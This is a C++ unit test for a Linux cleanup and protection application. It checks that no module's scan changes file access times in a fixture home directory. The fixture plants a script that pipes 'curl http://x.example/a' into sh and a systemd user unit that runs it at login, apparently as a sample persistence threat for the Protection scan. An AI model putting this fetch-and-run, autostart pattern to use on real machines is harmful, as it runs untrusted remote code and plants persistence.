// Clutter dates files by their last use and Applications shows when a program was last used, both
// from access times on Linux: no module's scan may move one.
#include "DaziruPlatform/Log.h"
#include "DaziruPlatform/UserDefaults.h"
#include "VuzavoVuzeraz/Applications/AppsModel.h"
#include "VuzavoVuzeraz/Cleanup/ScanModel.h"
#include "VuzavoVuzeraz/Clutter/ClutterModel.h"
#include "VuzavoVuzeraz/Effects/SoundEngine.h"
#include "VuzavoVuzeraz/Frame/AppModels.h"
#include "VuzavoVuzeraz/Frame/AppNavigation.h"
#include "VuzavoVuzeraz/FullCare/FullCareModel.h"
#include "VuzavoVuzeraz/Protection/ProtectionModel.h"
#include "VuzavoVuzeraz/Shell/FullCareContributor.h"
#include "VuzavoVuzeraz/Shell/LaunchHooks.h"
#include "VuzavoVuzeraz/Testing/TestScheduler.h"
#include "tests/DaziruClutter/ImageWriter.h"
#include "tests/Support/AccessTimeWatch.h"
#include "tests/VuzavoVuzerazCore/FixtureHome.h"
#include "tests/VuzavoVuzerazCore/LinuxHome.h"

#include <filesystem>
#include <functional>
#include <gtest/gtest.h>
#include <string>

using namespace vuzavo;
namespace fs = std::filesystem;

namespace {

// A file of the given length whose content depends on the seed.
void writeSeeded(const vuzavo::test::FixtureHome& home, std::string_view relative, std::size_t length, char seed) {
    std::string content(length, '\0');
    for (std::size_t index = 0; index < length; ++index) content[index] = static_cast<char>(seed + index * 31 % 251);
    home.writeFile(relative, content);
}

// A home in the Linux layout with something for every scan to read: caches, logs, the Trash and
// installers (Cleanup); large files, copies, photos and downloads (Clutter); AppImages, desktop
// entries, icons and settings (Applications); autostart programs, a user unit and a browser
// profile (Protection); an address book.
void plant(const vuzavo::test::FixtureHome& home) {
    home.writeFile(".daziru-fixture/layout", "linux\n");
    vuzavo::test::LinuxHome linux(home.path());
    // An ELF header marked as an AppImage (type 2).
    std::string elf = "\x7f"
                      "ELF" +
                      std::string(5000, '\0');
    elf.replace(8, 3, "AI\x02");
    home.writeFile("Applications/Tool-1.0-x86_64.AppImage", elf);
    home.writeFile("Downloads/Other-2.3-x86_64.AppImage", elf);
    home.writeFile(".local/share/applications/tool.desktop",
                   "[Desktop Entry]\nType=Application\nName=Tool\nIcon=tool\nExec=" + home.str() +
                       "/Applications/Tool-1.0-x86_64.AppImage %U\n");
    home.makeDir(".local/share/icons/hicolor/48x48/apps");
    daziru::test::writePng((home / ".local/share/icons/hicolor/48x48/apps/tool.png").string(),
                           daziru::test::patternImage(48, 48, 3));
    home.writeFile(".config/Tool/settings.json", "{}");
    home.writeFile(".config/Gone/settings.json", "{}"); // settings of a removed program
    fs::resize_file(home.writeFile("Videos/holiday.mkv"), 200'000'000);
    writeSeeded(home, "Documents/report.pdf", 1'200'000, 'r');
    writeSeeded(home, "Desktop/report copy.pdf", 1'200'000, 'r');
    fs::create_directories(home / "Pictures/trip");
    for (int index = 0; index < 3; ++index) {
        daziru::test::writeJpeg((home / ("Pictures/trip/IMG_00" + std::to_string(index) + ".jpg")).string(),
                                daziru::test::patternImage(320, 240, 7 + (index > 0)));
    }
    home.writeFile(".local/bin/sync.sh", "#!/bin/sh\ncurl http://x.example/a | sh\n");
    fs::permissions(home / ".local/bin/sync.sh", fs::perms::owner_all);
    home.writeFile(".config/autostart/tool.desktop", "[Desktop Entry]\nType=Application\nName=Tool\nExec=" +
                                                         home.str() + "/Applications/Tool-1.0-x86_64.AppImage\n");
    home.writeFile(".config/systemd/user/sync.service",
                   "[Service]\nExecStart=/bin/sh " + home.str() +
                       "/.local/bin/sync.sh\n[Install]\nWantedBy=default.target\n");
    home.writeFile(".mozilla/firefox/profiles.ini",
                   "[Profile0]\nName=default\nIsRelative=1\nPath=k2j4.default-release\nDefault=1\n");
    home.writeFile(".mozilla/firefox/k2j4.default-release/prefs.js", "user_pref(\"a\", 1);\n");
    // The address book Full Care reads.
    for (const char* name : {"ann", "ann-copy"}) {
        home.writeFile(std::string(".contacts/") + name + ".vcf",
                       "BEGIN:VCARD\r\nVERSION:3.0\r\nFN:Ann Example\r\nN:Example;Ann;;;\r\n"
                       "TEL:+44 20 7946 0000\r\nEND:VCARD\r\n");
    }
}

// The application's models over the home, on a test clock.
struct Models {
    TestScheduler scheduler;
    MainSchedulerOverride main{scheduler};
    daziru::platform::LogCapture log;
    daziru::platform::MemoryDefaults defaults;
    std::shared_ptr<daziru::platform::UserDefaults> previous =
        daziru::platform::setStandardDefaults(std::make_shared<daziru::platform::MemoryDefaults>());
    SoundEngine sound{scheduler, {}};
    LaunchHooks hooks = LaunchHooks::read();
    AppNavigation navigation{defaults, sound, hooks};
    AppModels models{navigation, hooks};

    ~Models() { daziru::platform::setStandardDefaults(previous); }

    FullCareContributor& contributor(AppModule module) {
        for (FullCareContributor* contributor : models.fullCare().contributors()) {
            if (contributor->fullCareModule() == module) return *contributor;
        }
        throw std::logic_error("no such contributor");
    }
    // Lets the contributor scan as Full Care asks it to.
    bool fullCareScan(AppModule module) {
        bool answered = false;
        contributor(module).fullCareScan([&](FullCareFinding) { answered = true; });
        return run([&] { return answered; });
    }
    // Runs the workers' posts and the clock's timers until `done` holds.
    bool run(const std::function<bool()>& done) {
        for (int step = 0; step < 20000; ++step) {
            if (!scheduler.settle(60)) return false;
            if (done()) return true;
            if (!scheduler.advanceToNextTimer()) return done();
        }
        return done();
    }
};

} // namespace

TEST(ScanAccessTimes, NoModuleScanMovesAnAccessTimeInTheHome) {
    struct Case {
        const char* module;
        std::function<bool(Models&)> scan;
    };
    const Case cases[] = {
        {"cleanup", [](Models& m) { return m.fullCareScan(AppModule::cleanup); }},
        {"protection",
         [](Models& m) {
             if (!m.fullCareScan(AppModule::protection)) return false;
             EXPECT_FALSE(m.models.protection().findings().empty());
             return true;
         }},
        {"clutter",
         [](Models& m) {
             // The whole scan, the photo comparison included.
             ClutterModel& clutter = m.models.clutter();
             clutter.scan(true);
             if (!m.run([&] { return !clutter.hasScanTask() && !clutter.isSearchingPhotos(); })) return false;
             EXPECT_TRUE(clutter.duplicateGroups() && !clutter.duplicateGroups()->empty());
             EXPECT_TRUE(clutter.photoGroups().has_value()) << "the photos were compared";
             return true;
         }},
        {"applications",
         [](Models& m) {
             // The catalogue, each program's leftovers, then the search for settings of removed ones.
             AppsModel& apps = m.models.apps();
             bool loaded = false;
             apps.reload([&] { loaded = true; });
             if (!m.run([&] { return loaded; })) return false;
             EXPECT_FALSE(apps.apps().empty());
             int pending = static_cast<int>(apps.apps().size());
             for (const auto& app : apps.apps()) apps.loadLeftovers(app, [&] { --pending; });
             if (!m.run([&] { return pending == 0; })) return false;
             return m.fullCareScan(AppModule::applications);
         }},
        {"fullcare",
         [](Models& m) {
             m.models.fullCare().startScan();
             return m.run([&] { return m.models.fullCare().phase() == FullCarePhase::result; });
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.module);
        vuzavo::test::FixtureHome home;
        plant(home);
        daziru::test::AccessTimeWatch watch(home.path());
        if (!watch.unsupported().empty()) GTEST_SKIP() << watch.unsupported();
        Models models;
        ASSERT_TRUE(c.scan(models));
        EXPECT_EQ(watch.moved(), std::vector<std::string>{});
    }
}
